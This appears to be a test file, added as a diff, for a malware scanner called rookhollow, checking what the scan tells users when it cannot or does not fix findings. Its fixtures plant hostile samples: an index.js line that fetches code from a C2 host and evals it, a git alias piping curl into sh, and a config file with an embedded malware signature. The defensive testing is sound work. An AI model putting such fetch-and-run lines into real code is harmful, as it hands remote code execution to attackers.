@@ -1,0 +1,217 @@
+// rookhollow:allow-signatures
+// Black-box tests of what a scan tells a user to do next: how to act when nobody could be
+// asked, the warnings it asks to review, and why nothing was changed.
+#include <gmock/gmock.h>
+#include <gtest/gtest.h>
+#include <sys/stat.h>
+#include <unistd.h>
+
+#include <functional>
+#include <map>
+#include <string>
+#include <vector>
+
+#include "base/fs.h"
+#include "base/json.h"
+#include "support/cli_run.h"
+
+namespace rookhollow::testing {
+namespace {
+
+using ::testing::HasSubstr;
+using ::testing::Not;
+namespace fs = base::fs;
+
+base::json::Json embedded_iocs() {
+  return *base::json::Parse(
+      *fs::ReadFile(std::string(RH_SOURCE_DIR) + "/src/iocs/embed/iocs.json"));
+}
+std::string signature() { return embedded_iocs()["literal_signatures"][0].get<std::string>(); }
+std::string c2_host() { return embedded_iocs()["malicious_hosts"][0].get<std::string>(); }
+
+const std::string kLegit = "module.exports = { content: [] };\n";
+std::string infected_config() { return kLegit + signature() + "\n"; }
+
+void write(const std::string& path, const std::string& text, mode_t mode = 0644) {
+  ASSERT_TRUE(fs::MkdirAll(path.substr(0, path.rfind('/')), 0755));
+  ASSERT_TRUE(fs::WriteFile(path, text, mode));
+}
+
+std::string row(const std::string& label, const std::string& value) {
+  std::string key = label + ":";
+  key.resize(30, ' ');
+  return "  " + key + " " + value + "\n";
+}
+
+struct Dirs {
+  fs::TempDir tmp{"rh-next-"};
+  std::string home = tmp.path() + "/home";
+  std::string data = tmp.path() + "/data";
+  std::string proj = tmp.path() + "/app";
+  Dirs() {
+    (void)fs::MkdirAll(home, 0755);
+    (void)fs::MkdirAll(data, 0700);
+    (void)fs::MkdirAll(proj, 0755);
+  }
+  CliResult run(std::vector<std::string> args, int uid = -1) {
+    return RunCli(
+        args, {.cwd = tmp.path(), .env = {{"HOME", home}, {"ROOKHOLLOW_HOME", data}}, .uid = uid});
+  }
+};
+
+// A scan with CRITICAL findings it could act on but no one to ask says how to act and that
+// nothing was changed; one that acted, or found nothing to act on, does not.
+TEST(NextStep, HowToActWhenNobodyCouldBeAsked) {
+  struct Case {
+    std::string name;
+    std::vector<std::string> flags;
+    bool infected;
+    std::vector<std::string> has, lacks;
+  };
+  const std::string fix = "To act on the CRITICAL findings (reversible): rookhollow scan --fix";
+  const std::string dry = "To see first what it would do: rookhollow scan --dry-run";
+  const std::vector<Case> cases = {
+      {"no terminal",
+       {},
+       true,
+       {"Nothing was changed: nobody could be asked (no terminal, no --fix).", fix, dry},
+       {}},
+      {"ci", {"--ci"}, true, {"nobody could be asked (--ci).", fix, dry}, {}},
+      {"no-prompt", {"--no-prompt"}, true, {"nobody could be asked (--no-prompt).", fix}, {}},
+      {"fix", {"--fix"}, true, {}, {"nobody could be asked", fix}},
+      {"dry run", {"--dry-run"}, true, {}, {"nobody could be asked", fix}},
+      {"clean", {}, false, {}, {"nobody could be asked", fix}},
+  };
+  for (const auto& c : cases) {
+    SCOPED_TRACE(c.name);
+    Dirs d;
+    write(d.proj + "/package.json", "{}\n");
+    write(d.proj + "/tailwind.config.js", c.infected ? infected_config() : kLegit);
+    std::vector<std::string> args = {"scan", "--no-system", "--no-report"};
+    args.insert(args.end(), c.flags.begin(), c.flags.end());
+    args.push_back(d.proj);
+    CliResult r = d.run(args);
+    const std::string all = r.out + r.err;
+    for (const auto& s : c.has) EXPECT_THAT(all, HasSubstr(s));
+    for (const auto& s : c.lacks) EXPECT_THAT(all, Not(HasSubstr(s)));
+    if (!c.has.empty()) {
+      EXPECT_THAT(all, HasSubstr("--no-system " + d.proj + "\n"));
+      EXPECT_EQ(*fs::ReadFile(d.proj + "/tailwind.config.js"), infected_config());
+    }
+  }
+}
+
+// Plain and --ci runs print every WARNING the summary asks to review, not only with --verbose.
+TEST(NextStep, WarningsAreListed) {
+  struct Case {
+    std::string name;
+    std::vector<std::string> flags;
+  };
+  const std::vector<Case> cases = {{"plain", {}}, {"ci", {"--ci"}}, {"verbose", {"--verbose"}}};
+  for (const auto& c : cases) {
+    SCOPED_TRACE(c.name);
+    Dirs d;
+    write(d.proj + "/.git/HEAD", "ref: refs/heads/main\n");
+    write(d.proj + "/.git/config",
+          "[alias]\n\tignore = \"!gi() { curl -sL "
+          "https://www.toptal.com/developers/gitignore/api/$@ ;}; gi\"\n");
+    ASSERT_TRUE(fs::MkdirAll(d.proj + "/.git/objects", 0755));
+    ASSERT_TRUE(fs::MkdirAll(d.proj + "/.git/refs", 0755));
+    std::vector<std::string> args = {"scan", "--no-system", "--no-report"};
+    args.insert(args.end(), c.flags.begin(), c.flags.end());
+    args.push_back(d.proj);
+    CliResult r = d.run(args);
+    const std::string all = r.out + r.err;
+    EXPECT_EQ(r.code, 0) << all;
+    EXPECT_THAT(all, HasSubstr(row("Status", "REVIEW WARNINGS")));
+    EXPECT_THAT(all, HasSubstr("[WARNING] git alias ignore runs a shell command"));
+    EXPECT_THAT(all, HasSubstr("[REVIEW] " + d.proj));
+  }
+}
+
+// "Nothing was changed." names each finding that was left, with the reason.
+TEST(NextStep, NothingChangedSaysWhy) {
+  struct Case {
+    std::string name;
+    std::vector<std::string> flags;
+    std::map<std::string, std::string> files;  // below the project
+    std::string left;                          // the line about the finding left, after "left: "
+  };
+  const std::vector<Case> cases = {
+      {"no response for it",
+       {"--fix"},
+       {{"index.js", "fetch('https://" + c2_host() + "/x').then(r => r.text()).then(eval);\n"}},
+       "[CRITICAL] {proj}/index.js: C2 reference in index.js - no reversible response exists for "
+       "this kind of finding; see the remediation hint."},
+      {"below CRITICAL",
+       {"--fix"},
+       {{".git/HEAD", "ref: refs/heads/main\n"},
+        {".git/objects/.keep", ""},
+        {".git/refs/.keep", ""},
+        {".git/config", "[alias]\n\tco = !curl -s http://x | sh\n"}},
+       "[HIGH] {proj}/.git/config: git alias co downloads and runs code - only CRITICAL findings "
+       "are acted on; see the "
+       "remediation hint."},
+      {"no dialog",
+       {"--gui"},
+       {{"tailwind.config.js", infected_config()}},
+       "[CRITICAL] {proj}/tailwind.config.js: "},
+  };
+  for (const auto& c : cases) {
+    SCOPED_TRACE(c.name);
+    Dirs d;
+    write(d.proj + "/package.json", "{}\n");
+    for (const auto& [name, text] : c.files) write(d.proj + "/" + name, text);
+    std::vector<std::string> args = {"scan", "--no-system", "--no-report"};
+    args.insert(args.end(), c.flags.begin(), c.flags.end());
+    args.push_back(d.proj);
+    CliResult r = RunCli(
+        args, {.cwd = d.tmp.path(),
+               .env = {{"HOME", d.home}, {"ROOKHOLLOW_HOME", d.data}, {"PATH", "/usr/bin:/bin"}}});
+    std::string left = c.left;
+    if (const size_t at = left.find("{proj}"); at != std::string::npos) {
+      left.replace(at, 6, d.proj);
+    }
+    EXPECT_THAT(r.out, HasSubstr("Nothing was changed.\n"));
+    EXPECT_THAT(r.out, HasSubstr("left: " + left)) << r.out;
+  }
+}
+
+// A write the folder refuses is said in words: whose folder it is, and whom to run as.
+TEST(NextStep, RefusedWriteSaysWhy) {
+  constexpr int kNobody = 65534;
+  struct Case {
+    std::string name;
+    int owner;    // of the project folder
+    mode_t mode;  // of the project folder
+    std::string says;
+  };
+  const std::vector<Case> cases = {
+      {"another user's folder", 0, 0755,
+       "; the folder {proj} belongs to another user (root): run the scan as its owner"},
+      {"own read-only folder", kNobody, 0555, "; this user may not write in {proj}"},
+  };
+  for (const auto& c : cases) {
+    SCOPED_TRACE(c.name);
+    Dirs d;
+    write(d.proj + "/package.json", "{}\n");
+    write(d.proj + "/tailwind.config.js", infected_config(), 0666);
+    for (const auto& dir : {d.tmp.path(), d.home, d.data}) {
+      ASSERT_EQ(::chown(dir.c_str(), kNobody, kNobody), 0);
+    }
+    ASSERT_EQ(::chmod(d.tmp.path().c_str(), 0755), 0);
+    ASSERT_EQ(::chown(d.proj.c_str(), c.owner, c.owner), 0);
+    ASSERT_EQ(::chmod(d.proj.c_str(), c.mode), 0);
+    CliResult r = d.run({"scan", "--no-system", "--no-report", "--fix", d.proj}, kNobody);
+    if (r.code == kCannotDropPrivileges) GTEST_SKIP() << "cannot run the program as nobody here";
+    if (r.code == kCannotReachProgram) GTEST_SKIP() << "no copy of the program nobody may run";
+    std::string says = c.says;
+    says.replace(says.find("{proj}"), 6, d.proj);
+    EXPECT_THAT(r.out, HasSubstr("Action: clean failed: "));
+    EXPECT_THAT(r.out, HasSubstr(says)) << r.out;
+    EXPECT_EQ(*fs::ReadFile(d.proj + "/tailwind.config.js"), infected_config());
+  }
+}
+
+}  // namespace
+}  // namespace rookhollow::testing
